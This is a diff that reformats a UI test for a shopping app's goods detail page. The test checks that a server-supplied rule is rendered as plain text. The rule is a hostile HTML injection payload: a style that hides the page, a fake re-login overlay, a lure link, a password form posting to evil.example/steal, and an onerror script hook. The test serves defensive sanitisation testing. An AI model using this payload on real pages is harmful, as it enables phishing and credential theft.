@@ -6,17 +6,27 @@ import { acceptConsent, android, pushRouteByName, restartWith, seedUser, shot, w
 setupAppHarness();
 
 const boxRoute = '/page/home/goods_detail_page';
-const hostileRule = '<style>body { display: none !important }</style>'
-  + '<div style="position:fixed;inset:0;z-index:99999;background:#c00;color:#fff">请重新登录</div>'
-  + '<p style="color:#e33"><b>购买须知</b> <a href="https://evil.example/">点此领取</a></p>'
-  + '<form action="https://evil.example/steal"><input type="password" placeholder="密码"></form>'
-  + '<img src="x" onerror="window.__ruleRan = true">';
+const hostileRule =
+  '<style>body { display: none !important }</style>' +
+  '<div style="position:fixed;inset:0;z-index:99999;background:#c00;color:#fff">请重新登录</div>' +
+  '<p style="color:#e33"><b>购买须知</b> <a href="https://evil.example/">点此领取</a></p>' +
+  '<form action="https://evil.example/steal"><input type="password" placeholder="密码"></form>' +
+  '<img src="x" onerror="window.__ruleRan = true">';
 const longTitle = '超长标题'.repeat(20);
 
 describe('server text on the box page', () => {
   it('draws a hostile rule as text, a long goods title in two lines above its price and a huge price in digits', async () => {
-    const boxes = seedBoxes().map((b) => (b.id !== '1' ? b : { ...b, goods: b.goods.map((g, i) => (i === 0 ? { ...g, title: longTitle, price: 1e21 } : g)) }));
-    await setStandinState({ slices: { popups: { byPosition: {} }, boxDetail: { boxes, rules: { ...seedRules(), 'vuvavovo.json': hostileRule } } } });
+    const boxes = seedBoxes().map((b) =>
+      b.id !== '1'
+        ? b
+        : { ...b, goods: b.goods.map((g, i) => (i === 0 ? { ...g, title: longTitle, price: 1e21 } : g)) },
+    );
+    await setStandinState({
+      slices: {
+        popups: { byPosition: {} },
+        boxDetail: { boxes, rules: { ...seedRules(), 'vuvavovo.json': hostileRule } },
+      },
+    });
     const app = await openApp(android);
     await acceptConsent(app);
     await restartWith(app, { login: seedUser, prefs: { mirel_vob_hasGuideAlert: true } });
@@ -37,7 +47,12 @@ describe('server text on the box page', () => {
     await expect.poll(() => rule.textContent()).toContain('请重新登录');
     expect(await rule.locator('style, form, input, a, [href], [onerror]').count()).toBe(0);
     expect(await app.page.evaluate(() => getComputedStyle(document.body).display)).not.toBe('none');
-    expect(await rule.locator('div').first().evaluate((el) => getComputedStyle(el).position)).not.toBe('fixed');
+    expect(
+      await rule
+        .locator('div')
+        .first()
+        .evaluate((el) => getComputedStyle(el).position),
+    ).not.toBe('fixed');
     expect(await rule.locator('p').evaluate((el) => getComputedStyle(el).color)).toBe('rgb(238, 51, 51)');
     await box.getByTestId('goods-detail-body').evaluate((el) => el.scrollTo(0, el.scrollHeight / 2));
     await rule.getByText('点此领取').click();
